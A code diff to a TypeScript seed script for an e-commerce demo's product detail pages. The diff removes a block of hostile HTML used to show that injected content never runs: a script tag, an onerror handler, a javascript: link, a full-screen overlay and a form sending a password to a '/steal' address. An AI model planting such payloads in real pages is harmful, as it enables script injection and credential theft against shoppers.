@@ -1,5 +1,6 @@
 // Demo data of the commodity pages: carousels, rich details, coupons, comments, favorites
-// and freight variety, written over whatever commodities the main seed made. Runs only on
+// and freight variety, written over whatever commodities the main seed made. It holds only
+// what a real shop would show; hostile or broken content belongs to the tests. Runs only on
 // a fresh database and draws from a fixed generator, so two fresh servers match.
 import { existsSync, mkdirSync, writeFileSync } from 'node:fs'
 import { join } from 'node:path'
@@ -15,20 +16,10 @@ import { DEMO_BUYER_PHONE } from './settings'
 const DETAIL_TIME = Date.UTC(2025, 0, 1, 4, 0, 0)
 const DAY = 86_400_000
 
-/** The commodity whose details carry a script and an onerror handler, to show they never run. */
-export const HOSTILE_COMMODITY = '机械键盘'
+/** The commodity with one specification sold out, so its tag shows disabled. */
+export const SOLD_OUT_COMMODITY = '机械键盘'
 /** The commodity with more than a page of comments. */
 export const BUSY_COMMODITY = '纯棉短袖T恤'
-
-export const HOSTILE_DETAILS =
-  '<p>机械键盘详情：全键无冲。</p>' +
-  '<script>window.__lumakHacked = "script"; alert("script")</script>' +
-  '<img src="/uploads/seed/none.png" onerror="window.__lumakHacked = \'onerror\'; alert(\'onerror\')" alt="键盘">' +
-  '<p><a href="javascript:alert(\'link\')">查看参数</a></p>' +
-  '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:9999;background:#f00">限时特惠</div>' +
-  '<iframe src="https://example.org/"></iframe>' +
-  '<form action="https://example.org/steal"><input name="password" value=""></form>' +
-  '<style>body { display: none }</style>'
 
 const COMMENT_TEXTS = [
   '质量很好，和描述一致，物流也快。',
@@ -130,10 +121,7 @@ export function seedDetail(db: Db, opts: { uploadDir?: string; fresh: boolean })
       const carousel = m.Carousel_IMG.split(',').filter((p) => p !== '')
       if (m.Main_IMG && !carousel.includes(m.Main_IMG)) carousel.unshift(m.Main_IMG)
       for (let n = carousel.length; n < CAROUSEL_MIN; n++) carousel.push(image(`d-${m.SKU_UID}-${n + 1}`, `${m.SKU_Name} ${n + 1}`))
-      const details =
-        m.SKU_Name === HOSTILE_COMMODITY
-          ? HOSTILE_DETAILS
-          : detailsHtml(m.SKU_Name, m.Shop_Name, specNames.all(m.SKU_UID) as string[], carousel[carousel.length - 1])
+      const details = detailsHtml(m.SKU_Name, m.Shop_Name, specNames.all(m.SKU_UID) as string[], carousel[carousel.length - 1])
       const template = addedTemplate.get(m.shop_id)
       const freight = template !== undefined && m.Freight_ID === 0 && index % 2 === 1 ? template : m.Freight_ID
       update.run(carousel.join(','), details, freight, m.SKU_UID)
@@ -187,7 +175,7 @@ export function seedDetail(db: Db, opts: { uploadDir?: string; fresh: boolean })
         `SELECT spec.SKU_UID, spec.Main_SKUID FROM skus spec JOIN skus main ON main.SKU_UID = spec.Main_SKUID
          WHERE main.SKU_Name = ? AND spec.SKU_Type = 2 ORDER BY spec.SKU_UID DESC LIMIT 1`,
       )
-      .get(HOSTILE_COMMODITY) as { SKU_UID: number; Main_SKUID: number } | undefined
+      .get(SOLD_OUT_COMMODITY) as { SKU_UID: number; Main_SKUID: number } | undefined
     if (soldOut) {
       db.prepare('UPDATE skus SET Stock = 0 WHERE SKU_UID = ?').run(soldOut.SKU_UID)
       db.prepare(
